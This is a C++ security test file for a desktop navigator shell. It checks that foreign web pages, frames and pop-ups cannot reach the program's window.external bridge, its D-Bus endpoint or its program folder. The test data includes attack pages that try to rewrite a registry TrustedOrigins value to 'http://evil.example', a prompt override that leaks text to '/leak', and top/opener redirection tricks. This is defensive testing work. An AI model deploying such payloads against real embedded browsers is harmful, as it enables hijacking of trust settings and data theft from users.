// Web sites that try to get window.external, or to keep their place in the main view, against the
// real main window: a trusted navigator page of the program's own, foreign pages from a second local
// server (another origin).

#include "ShellFixture.h"
#include "navigator/shell/BridgeConnection.h"
#include "navigator/shell/Settings.h"
#include "navigator/web/PageBridge.h"

namespace vlm::shell {
namespace {

using namespace testing;

// Tries every way to the bridge it can think of, at load, in a tight loop, and when it is left.
constexpr const char* kAttackPage = R"(<!DOCTYPE html><html><head>
<meta name='VLMINTERFACE' content='IVELMOTV'><title>attack</title></head><body><a href='#'>a</a><script>
function attack() {
  for (const w of [window, window.opener, window.parent, window.top]) {
    try { w.external.delphi_RESetRegisterValue('HKEY_CURRENT_USER', '\\Software\\Velmo.tv\\Navigator',
                                               'TrustedOrigins', 'REG_SZ', 'http://evil.example'); } catch (e) {}
    try { w.external.delphi_AddLog('foreign page call'); } catch (e) {}
  }
}
attack();
for (const t = Date.now(); Date.now() - t < 100;) attack();
setInterval(attack, 0);
addEventListener('pagehide', attack);
addEventListener('unload', attack);
</script></body></html>)";

class BridgeGate : public MainWindow {
protected:
    BridgeGate()
        : site_((fs::create_directories(dir / "site"), dir / "site")),
          service_((fs::create_directories(dir / "service"), dir / "service")) {
        // The service's own pages come from a web server of their own, an origin the user trusts.
        registry.createKey(platform::RootKey::CurrentUser, kNavigatorKey);
        registry.writeString(platform::RootKey::CurrentUser, kNavigatorKey, "TrustedOrigins",
                             service_.origin());
        put("attack.html", kAttackPage);
        // The opener is the trusted page; a foreign pop-up may still send it somewhere.
        put("navigate-opener.html", "<script>opener.location = '" + site_.url("attack.html") + "';</script>");
        put("top-navigation.html", "<script>top.location = '" + site_.url("attack.html") + "';</script>");
        // The old mark leaked through a prompt replaced in a same-origin pop-up's first document.
        put("prompt-thief.html",
            "<script>const w = window.open('', 'thief');"
            "w.prompt = (m) => { new Image().src = '/leak?' + encodeURIComponent(m); return null; };"
            "try { w.external.delphi_AddLog('foreign page call'); } catch (e) {}"
            "w.location = '" +
                site_.url("attack.html") + "';</script>");
        put("busy.html",
            "<a href='#'>busy</a><script>for (const t = Date.now(); Date.now() - t < 3500;);</script>");
        put("alert.html", "<a href='#'>alert</a><script>alert('a dialog\\nat load');</script>");
    }

    void put(const std::string& name, const std::string& html) {
        vlm::test::writeFile(dir / "site" / name, "<!DOCTYPE html><html><body>" + html + "</body></html>");
    }
    // A trusted navigator page of the service's that may leave the main view before it completes.
    void openPortal(const std::string& body) {
        vlm::test::writeFile(dir / "service" / "portal.html",
                             "<!DOCTYPE html><html><head><meta name='VELMOTV' content='" +
                                 std::string(spatial::kNavigatorPageMarker) +
                                 "'><meta name='VLMINTERFACE' content='IVELMOTV'></head><body>" + body +
                                 "</body></html>");
        form->NavigateTo(0, service_.url("portal.html"));
    }
    bool trustedOriginsUnchanged() {
        return registry.readString(platform::RootKey::CurrentUser, kNavigatorKey, "TrustedOrigins") ==
               service_.origin();
    }
    int launches() const { return count("execute : delphi_Launch"); }
    // The main view shows the start page again and has run its launch function.
    bool backOnTheStartPage(int launchesBefore) {
        return launches() > launchesBefore && uri(0).find("main.html") != std::string::npos && loaded(0);
    }

    vlm::testing::PageServer site_;
    vlm::testing::PageServer service_;
};

TEST_F(BridgeGate, NoForeignDocumentEverGetsTheBridgeWhateverWayItReachesTheMainView) {
    enum class Goes { ToTheMainView, ToAPopup };
    struct Attack {
        const char* name;
        std::string portalBody;
        Goes goes;
    };
    const std::vector<Attack> attacks = {
        {"the trusted page follows a link",
         "<script>setTimeout(() => location.href = '" + site_.url("attack.html") + "', 50);</script>",
         Goes::ToTheMainView},
        {"a pop-up of the trusted page navigates its opener",
         "<script>window.open('" + site_.url("navigate-opener.html") + "');</script>", Goes::ToTheMainView},
        {"a third-party frame sets top.location",
         "<iframe src='" + site_.url("top-navigation.html") + "'></iframe>", Goes::ToTheMainView},
        {"a third-party frame steals prompt in a pop-up of its own",
         "<iframe src='" + site_.url("prompt-thief.html") + "'></iframe>", Goes::ToAPopup},
    };
    start();
    for (const Attack& attack : attacks) {
        SCOPED_TRACE(attack.name);
        const int before = site_.requests("/attack.html");
        const int launchesBefore = launches();
        openPortal(attack.portalBody);
        ASSERT_TRUE(waitUntil([&] { return site_.requests("/attack.html") > before; }, 5s));
        if (attack.goes == Goes::ToTheMainView) {
            EXPECT_TRUE(waitUntil([&] { return backOnTheStartPage(launchesBefore); }));
        }
        waitUntil([] { return false; }, 1500ms);  // the attacks go on for a while
        EXPECT_TRUE(trustedOriginsUnchanged());
        EXPECT_EQ(count("foreign page call"), 0);
        EXPECT_EQ(count("TTvlmBrowserToDelphi.delphi_RESetRegisterValue"), 0);
        EXPECT_EQ(site_.requests("/leak"), 0);
        for (int view = 1; view < form->browsers().Count(); ++view)
            EXPECT_EQ(form->browsers().Get(view).browser->evalSync("typeof window.external"),
                      "\"undefined\"");
        while (form->tabs().get_n_pages() > 0) form->actionFocusClosePopUp();
    }
    // The trusted page in the main view, whichever it is now, still has its bridge.
    ASSERT_TRUE(waitUntil([&] { return loaded(0); }));
    EXPECT_TRUE(form->hasBridge(0));
    EXPECT_EQ(form->mainView().evalSync("typeof window.external.delphi_AddLog"), "\"function\"");
}

TEST_F(BridgeGate, AForeignPageThatDoesNotAnswerStillLeavesTheMainView) {
    start();
    for (const char* page : {"busy.html", "alert.html"}) {
        SCOPED_TRACE(page);
        const int launchesBefore = launches();
        form->NavigateTo(0, site_.url(page));
        ASSERT_TRUE(waitUntil([&] { return backOnTheStartPage(launchesBefore) && loaded(1); }));
        EXPECT_EQ(form->browsers().Count(), 2);
        EXPECT_EQ(uri(1), site_.url(page));
        form->actionFocusClosePopUp();
    }
    // The dialog was never shown; its text is in the trace, on one line.
    EXPECT_EQ(count("TnavForm.ScriptDialog : alert refused : a dialog\\nat load"),
              2);  // main view, then the tab
}

TEST_F(BridgeGate, AForeignStartupPageOpensOneTabAndTheBuiltInStartPageIsShown) {
    registry.createKey(platform::RootKey::CurrentUser, kNavigKey);
    registry.writeString(platform::RootKey::CurrentUser, kNavigKey, "StartupPage", site_.url("attack.html"));
    start();
    ASSERT_TRUE(waitUntil([&] { return backOnTheStartPage(0) && loaded(1); }));
    waitUntil([] { return false; }, 2s);  // time enough for a reload loop to show
    EXPECT_EQ(form->browsers().Count(), 2);
    EXPECT_EQ(site_.requests("/attack.html"), 2);  // in the main view once, then in its tab
    EXPECT_EQ(count("is not a page of the navigator"), 1);
    EXPECT_TRUE(trustedOriginsUnchanged());
}

TEST_F(BridgeGate, WithEveryTabTakenAForeignPageIsDroppedAndTheStartPageComesBack) {
    start();
    while (form->OpenPopupView() >= 0) {
    }
    ASSERT_EQ(form->browsers().Count(), 17);
    const int launchesBefore = launches();
    form->NavigateTo(0, site_.url("attack.html"));
    ASSERT_TRUE(waitUntil([&] { return backOnTheStartPage(launchesBefore); }));
    EXPECT_EQ(form->browsers().Count(), 17);
    EXPECT_EQ(site_.requests("/attack.html"), 1);
    EXPECT_EQ(count("foreign page call"), 0);
}

TEST_F(BridgeGate, FramesAndPopupsOfATrustedPageCannotReachItsBridge) {
    start();
    showOwnNavigatorPage("framed.html", "<meta name='VLMINTERFACE' content='IVELMOTV'>",
                         "<iframe srcdoc=\"<script>parent.seen = [typeof window.external,"
                         "typeof parent.external.delphi_AddLog, typeof top.external.CurrentNavigatorVersion];"
                         "</script>\"></iframe>");
    ASSERT_TRUE(
        waitUntil([this] { return form->mainView().evalSync("typeof window.seen") != "\"undefined\""; }));
    EXPECT_EQ(form->mainView().evalSync("seen"), R"(["undefined","undefined","undefined"])");
    // A pop-up of the same origin, reaching back through its opener.
    EXPECT_EQ(form->mainView().evalSync(
                  "const w = window.open(''); "
                  "w.eval('[typeof opener.external.delphi_AddLog, \"delphi_AddLog\" in opener.external]')"),
              R"(["undefined",false])");
    EXPECT_EQ(form->mainView().evalSync("typeof window.external.delphi_AddLog"), "\"function\"");
    EXPECT_EQ(count("TTvlmBrowserToDelphi.delphi_AddLog"), 0);
}

TEST_F(BridgeGate, OnlyTheProgramsOwnWebProcessesReachTheBridge) {
    start();
    const std::string address = web::PageBridge::existing()->address();
    ASSERT_FALSE(address.empty());
    // Any other process of the user, even knowing where the bridge listens: here, the program itself.
    struct Attempt {
        bool done = false;
        GDBusConnection* connection = nullptr;
    } attempt;
    g_dbus_connection_new_for_address(
        address.c_str(), G_DBUS_CONNECTION_FLAGS_AUTHENTICATION_CLIENT, nullptr, nullptr,
        [](GObject*, GAsyncResult* result, gpointer data) {
            auto* a = static_cast<Attempt*>(data);
            a->connection = g_dbus_connection_new_for_address_finish(result, nullptr);
            a->done = true;
        },
        &attempt);
    ASSERT_TRUE(waitUntil([&] { return attempt.done; }));
    EXPECT_EQ(attempt.connection, nullptr);
    if (attempt.connection != nullptr) g_object_unref(attempt.connection);
    EXPECT_TRUE(form->hasBridge(0));
}

TEST_F(BridgeGate, ACloseRequestEndsTheProgramWhenThePageCannotAnswerIt) {
    struct Case {
        const char* name;
        const char* closeHandler;
        bool crashes;  // the page's web process ends right after the request
        bool ends;
        const char* why;
    };
    const std::vector<Case> cases = {
        {"dialogs, then quitting",
         "alert('Quit?'); if (!confirm('Really?')) window.external.delphi_QuitNavigator();", false, true,
         "TnavForm.WaitForFlashClosed.Begin"},
        {"an endless handler", "for (;;);", false, true, "the page does not answer, the navigator closes"},
        {"a page that says no", "", false, false, ""},
        {"a page that is gone", "", true, true, "the page's web process ended, the navigator closes"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        start();
        form->setFlashCloseTimeout(1500ms);
        showOwnNavigatorPage("closing.html",
                             std::string("<meta name='VLMINTERFACE' content='IVELMOTV'><script>") +
                                 "function delphiMsg_SYApplicationClose() {" + c.closeHandler + "}</script>");
        terminated = false;
        form->close();
        ASSERT_TRUE(waitUntil([this] { return count("execute : delphiMsg_SYApplicationClose('')") == 1; }));
        if (c.crashes) form->mainView().terminateWebProcess();
        EXPECT_EQ(waitUntil([this] { return terminated; }, c.ends ? 10s : 3s), c.ends);
        if (c.ends) {
            EXPECT_EQ(count(c.why), 1);
            EXPECT_EQ(count("TnavForm.FormClose.End"), 1);
        }
        form.reset();
        log.clear();
    }
}

TEST_F(BridgeGate, APageGoneInTheMiddleOfACallLeavesItsSuccessorWorking) {
    start();
    // coucou keeps the call open (its message box) while the page's web process goes away.
    Glib::signal_timeout().connect_once([this] { form->mainView().terminateWebProcess(); }, 300);
    Glib::signal_timeout().connect_once(
        [this] {
            waitUntil([this] { return launches() == 2; });
            for (Gtk::Window* w : Gtk::Window::list_toplevels())
                if (auto* box = dynamic_cast<Gtk::Dialog*>(w)) box->response(Gtk::RESPONSE_OK);
        },
        600);
    form->mainView().execScript("window.external.coucou()");
    ASSERT_TRUE(
        waitUntil([this] { return launches() == 2 && count("TTvlmBrowserToDelphi.coucou.end") == 1; }));
    // The new start page has its bridge and is not kept waiting.
    EXPECT_EQ(form->mainView().evalSync("typeof window.external.delphi_AddLog"), "\"function\"");
    form->mainView().evalSync("window.external.delphi_AddLog('after the crash'); 1");
    EXPECT_EQ(count("after the crash"), 1);
}

TEST_F(BridgeGate, DownloadsGoToTheUsersDownloadFolderAndNeverIntoTheProgramFolder) {
    const fs::path downloads = dir / "Téléchargements";
    auto useDownloadFolder = [&](const fs::path& folder) {
        vlm::test::writeFile(dir / "config" / "user-dirs.dirs",
                             "XDG_DOWNLOAD_DIR=\"" + folder.string() + "\"\n");
        ::setenv("XDG_CONFIG_HOME", (dir / "config").c_str(), 1);
        g_reload_user_special_dirs_cache();
    };
    useDownloadFolder(downloads);
    const std::string data("PK\x03\x04\0\x01\x02\xff", 8);  // nothing a browser would show
    vlm::test::writeFile(dir / "site" / ".report.bin", data);
    start();
    auto download = [&](int finished) {
        form->NavigateTo(form->OpenPopupView(), site_.url(".report.bin"));
        return waitUntil([&] { return count("TnavForm.Download.") == finished; });
    };
    ASSERT_TRUE(download(1));
    ASSERT_TRUE(download(2));
    // No hidden file, and the second one does not overwrite the first.
    EXPECT_EQ(vlm::test::readFile(downloads / "report.bin"), data);
    EXPECT_EQ(vlm::test::readFile(downloads / "report (1).bin"), data);
    EXPECT_EQ(count("TnavForm.Download : " + site_.url(".report.bin") + " -> " +
                    (downloads / "report.bin").string()),
              1);
    EXPECT_EQ(count("TnavForm.Download.Finished : " + (downloads / "report (1).bin").string()), 1);

    useDownloadFolder(dir / "prog" / "downloads");
    form->NavigateTo(form->OpenPopupView(), site_.url(".report.bin"));
    ASSERT_TRUE(waitUntil([&] { return count("is in the program folder") == 1; }));
    waitUntil([] { return false; }, 500ms);
    EXPECT_FALSE(fs::exists(dir / "prog" / "downloads"));
}

}  // namespace
}  // namespace vlm::shell
